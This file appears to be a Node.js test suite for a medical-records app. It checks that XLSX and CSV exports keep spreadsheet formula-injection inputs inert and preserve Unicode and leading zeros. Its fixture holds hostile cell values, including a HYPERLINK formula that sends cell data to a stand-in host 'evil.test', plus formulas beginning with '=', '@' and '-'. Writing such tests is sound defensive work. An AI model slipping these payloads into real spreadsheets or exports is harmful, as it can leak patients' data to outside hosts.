import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { APPOINTMENT_KEYS, PATIENT_KEYS } from '@medorix/contract';
import { parse } from 'csv-parse/sync';
import { unzip } from '../helpers/unzip.ts';
import { forEachDatabase } from '../helpers/databases.ts';
import { openInLibreOffice, soffice } from '../helpers/libreOffice.ts';
import {
  appointmentBody,
  createPatient,
  registerDoctor,
  send,
  startTestApp,
  type TestApp,
} from '../helpers/testApp.ts';

/** Values a spreadsheet would run, reformat or garble if they were not written with care. */
const HOSTILE = {
  name: '=HYPERLINK("http://evil.test/?"&A2,"Click")',
  lastName: 'Zoë',
  medicalHistory: '=1+1',
  pincode: '011001',
  mobileNo: '+910044556677',
  dateOfBirth: '1990-04-12',
  registrationDate: '2026-03-05',
  city: 'சென்னை',
  state: '北京市',
  area: '-2+3',
  landmark: '@SUM(1,2)',
  street: '\t=3+3',
  reference: "'already quoted",
  idNumber: '0042',
  // What the workbook's XML cannot hold as it is, and the format's own escape.
  idProof: 'bell\u0007 _x0041_',
};

/** A stored record as rows of text, the header first: what a sheet of it must show. */
function asRows(keys: readonly string[], records: ReadonlyArray<Record<string, unknown>>) {
  return [[...keys], ...records.map((record) => keys.map((key) => String(record[key])))];
}

/** How a program reads a text cell of the CSV back: one leading apostrophe is the export's. */
function csvCellValue(cell: string): string {
  return cell.startsWith("'") ? cell.slice(1) : cell;
}

forEachDatabase((database) => {
  describe(
    'the exports in a spreadsheet',
    { skip: soffice ? false : 'LibreOffice is not installed' },
    () => {
      let t: TestApp;
      let token: string;
      let patients: Array<Record<string, unknown>>;
      let appointments: Array<Record<string, unknown>>;
      before(async () => {
        t = await startTestApp(database);
        const doctor = await registerDoctor(t.app);
        token = doctor.token;
        const hostile = await createPatient(t.app, token, HOSTILE);
        await createPatient(t.app, token);
        const booked = await send(t.app, {
          method: 'POST',
          url: '/appointments',
          token,
          body: appointmentBody(hostile.patientId, {
            medicalIssue: '+44 cough',
            amount: 250,
            patientName: `${HOSTILE.name} ${HOSTILE.lastName}`,
          }),
        });
        assert.equal(booked.statusCode, 200, booked.body);
        patients = (
          await send(t.app, { method: 'GET', url: `/patients/users/${doctor.email}`, token })
        ).json();
        const listed = await send(t.app, { method: 'GET', url: '/appointments', token });
        assert.equal(listed.statusCode, 200, listed.body);
        appointments = listed.json();
        assert.equal(patients[0]?.pincode, '011001');
      });
      after(() => t.close());

      it('?format=xlsx opens with every cell a text cell showing exactly the stored value', async () => {
        const reply = await send(t.app, { method: 'GET', url: '/export?format=xlsx', token });
        assert.equal(reply.statusCode, 200, reply.body);
        assert.equal(
          reply.headers['content-type'],
          'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
        );
        assert.match(
          String(reply.headers['content-disposition']),
          /^attachment; filename="medorix-export-\d{4}-\d{2}-\d{2}\.xlsx"$/,
        );
        const { sheets, cellTypes } = await openInLibreOffice('export.xlsx', reply.rawPayload);
        assert.deepEqual([...sheets.keys()], ['Appointments', 'Patients']);
        assert.deepEqual(sheets.get('Patients'), asRows(PATIENT_KEYS, patients));
        assert.deepEqual(sheets.get('Appointments'), asRows(APPOINTMENT_KEYS, appointments));
        // No formula, number or date anywhere: ids and amounts are text as well.
        assert.ok(cellTypes.length > 0);
        assert.deepEqual([...new Set(cellTypes)], ['string']);
      });

      it('?format=csv starts each file with the UTF-8 mark and runs no formula in LibreOffice', async () => {
        const reply = await send(t.app, { method: 'GET', url: '/export?format=csv', token });
        const files = await unzip(reply.rawPayload);
        for (const [name, bytes] of files) {
          assert.deepEqual([...bytes.subarray(0, 3)], [0xef, 0xbb, 0xbf], `${name} has no mark`);
        }
        const patientsCsv = files.get('patients.csv') ?? Buffer.alloc(0);
        const { sheets, cellTypes } = await openInLibreOffice(
          'patients.csv',
          patientsCsv,
          'CSV:44,34,76',
        );
        assert.ok(!cellTypes.includes('formula'), `formulas in ${JSON.stringify(cellTypes)}`);
        const [header = [], hostile = []] = sheets.get('patients') ?? [];
        assert.deepEqual(header, [...PATIENT_KEYS]);
        const shown = (key: string) => hostile[PATIENT_KEYS.indexOf(key as never)];
        for (const key of ['name', 'medicalHistory', 'area', 'landmark', 'mobileNo', 'reference']) {
          assert.equal(shown(key), `'${HOSTILE[key as keyof typeof HOSTILE]}`, key);
        }
        // LibreOffice drops the tab a cell starts with; what is left must not be a formula either.
        assert.match(shown('street') ?? '', /^'\s*=3\+3$/);
        assert.equal(shown('lastName'), 'Zoë');
        assert.equal(shown('city'), 'சென்னை');
        assert.equal(shown('state'), '北京市');
      });

      it('?format=csv reads back exactly in a program that drops the one leading apostrophe', async () => {
        const reply = await send(t.app, { method: 'GET', url: '/export?format=csv', token });
        const files = await unzip(reply.rawPayload);
        for (const [name, keys, records] of [
          ['patients.csv', PATIENT_KEYS, patients],
          ['appointments.csv', APPOINTMENT_KEYS, appointments],
        ] as const) {
          const rows = parse(files.get(name)?.toString('utf8') ?? '', {
            bom: true,
            record_delimiter: '\r\n',
          }) as string[][];
          assert.deepEqual(
            rows.map((row) => row.map(csvCellValue)),
            asRows(keys, records),
            name,
          );
        }
      });
    },
  );
});
